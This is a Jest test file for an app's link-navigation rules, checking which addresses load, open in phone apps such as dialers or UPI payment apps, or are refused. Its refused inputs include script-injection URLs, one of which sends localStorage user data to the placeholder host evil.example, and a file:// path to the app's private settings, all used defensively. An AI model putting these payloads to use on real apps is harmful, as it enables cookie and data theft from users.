import { handleNavigation, handlePageLink, readIntentLink } from '../linkRule';
import { linkOpener, shownAlerts } from '@/platform/testing';

const flush = () => new Promise((resolve) => setTimeout(resolve, 0));

type Fate = 'loads' | 'system' | 'refused';

// address, on every server page, on the payment page
const addresses: [string, Fate, Fate][] = [
  ['https://payments.example/checkout?order=77', 'loads', 'loads'],
  [
    'http://127.0.0.1:5055/Mis-App-St/FeeOption.aspx?vKey=a%2Bb&vSession=2026-2027',
    'loads',
    'loads',
  ],
  ['HTTPS://Payments.Example/Checkout', 'loads', 'loads'],
  ['Http://127.0.0.1:5055/Mis-App/MyLeave.aspx', 'loads', 'loads'],
  ['tel:+911234567890', 'system', 'system'],
  ['TEL:+911234567890', 'system', 'system'],
  ['mailto:office@brindlewood.example?subject=Fees', 'system', 'system'],
  ['sms:+911234567890?body=Fee%20paid', 'system', 'system'],
  ['upi://pay?pa=school%40bank&am=1500.00&cu=INR', 'refused', 'system'],
  ['UPI://pay?pa=school%40bank&am=1500.00&cu=INR', 'refused', 'system'],
  ['upi:pay?pa=school%40bank', 'refused', 'refused'],
  ['javascript:alert(document.cookie)', 'refused', 'refused'],
  ['JavaScript:fetch("https://evil.example/?k="+localStorage.userData)', 'refused', 'refused'],
  ['data:text/html,<script>alert(1)</script>', 'refused', 'refused'],
  ['file:///data/data/com.brindlewood.orvanta/shared_prefs/app.xml', 'refused', 'refused'],
  ['content://com.android.providers.downloads.documents/document/12', 'refused', 'refused'],
  ['blob:http://127.0.0.1:5055/5f0c3a2e-1b7d-4c55-9a1e-0d6f2b8c9e11', 'refused', 'refused'],
  ['about:blank', 'refused', 'loads'],
  ['about:srcdoc', 'refused', 'loads'],
  ['about:config', 'refused', 'refused'],
  ['telnet://127.0.0.1:23', 'refused', 'refused'],
  ['httpsx://payments.example', 'refused', 'refused'],
];

describe.each([
  ['every server page', handlePageLink, 1],
  ['the payment page', handleNavigation, 2],
] as const)('the link rule of %s', (_page, rule, column) => {
  test.each(addresses)('%s', async (...row) => {
    const [url] = row;
    const fate = row[column];
    expect(rule({ url })).toBe(fate === 'loads');
    await flush();
    expect(linkOpener.opened).toEqual(fate === 'system' ? [url] : []);
    expect(shownAlerts).toEqual([]);
  });
});

const NO_UPI_APP = {
  title: 'Could not open any UPI app. Make sure one is installed.',
  message: undefined,
  buttons: undefined,
};

describe('an intent:// payment link on the payment page', () => {
  const intent = (parameters: string) =>
    `Intent://pay?pa=school%40bank&am=1500.00#Intent;${parameters}end`;
  const upi = 'upi://pay?pa=school%40bank&am=1500.00';
  const fallback = 'S.browser_fallback_url=https%3A%2F%2Fpay.example%2Fapps%3Fid%3D7;';

  // link, the schemes the phone's apps open, the addresses tried in order, whether the alert shows
  test.each([
    [
      'opens the UPI address it describes',
      intent('scheme=upi;package=com.example.pay;'),
      ['upi:'],
      [upi],
      false,
    ],
    [
      'with no scheme named, is a UPI link',
      intent('package=com.example.pay;'),
      ['upi:'],
      [upi],
      false,
    ],
    [
      'with no UPI app, opens its fallback page',
      intent(`scheme=upi;${fallback}`),
      ['https:'],
      [upi, 'https://pay.example/apps?id=7'],
      false,
    ],
    ['with no UPI app and no fallback, alerts', intent('scheme=upi;'), [], [upi], true],
    [
      'with neither app nor browser, alerts after trying both',
      intent(`scheme=upi;${fallback}`),
      [],
      [upi, 'https://pay.example/apps?id=7'],
      true,
    ],
    [
      'never opens a fallback that is not a web page',
      intent('scheme=upi;S.browser_fallback_url=javascript%3Aalert(1);'),
      ['https:'],
      [upi],
      true,
    ],
    [
      'naming another kind of app, goes to its fallback only',
      intent(`scheme=market;${fallback}`),
      ['upi:', 'https:', 'market:'],
      ['https://pay.example/apps?id=7'],
      false,
    ],
  ])('%s', async (_case, url, schemes, tried, alerted) => {
    linkOpener.schemes = new Set(schemes);
    expect(handleNavigation({ url })).toBe(false);
    await flush();
    expect(linkOpener.opened).toEqual(tried);
    expect(shownAlerts).toEqual(alerted ? [NO_UPI_APP] : []);
  });

  test('reads a link without parameters, or with a broken fallback, as a plain UPI link', () => {
    expect(readIntentLink('intent://pay?pa=a%40b')).toEqual({
      target: 'upi://pay?pa=a%40b',
      fallback: null,
    });
    expect(readIntentLink('intent://pay#Intent;S.browser_fallback_url=%E0%A4;end')).toEqual({
      target: 'upi://pay',
      fallback: null,
    });
  });
});

describe('an address that no app on the phone takes', () => {
  beforeEach(() => {
    linkOpener.schemes.clear();
  });

  test('a payment link gives the alert once, and the page stays', async () => {
    expect(handleNavigation({ url: 'UPI://pay?pa=school%40bank' })).toBe(false);
    await flush();
    expect(shownAlerts).toEqual([NO_UPI_APP]);
  });

  test.each([handlePageLink, handleNavigation])(
    'a phone number leaves the page as it is, with no alert',
    async (rule) => {
      expect(rule({ url: 'tel:+911234567890' })).toBe(false);
      await flush();
      expect(linkOpener.opened).toEqual(['tel:+911234567890']);
      expect(shownAlerts).toEqual([]);
    },
  );
});
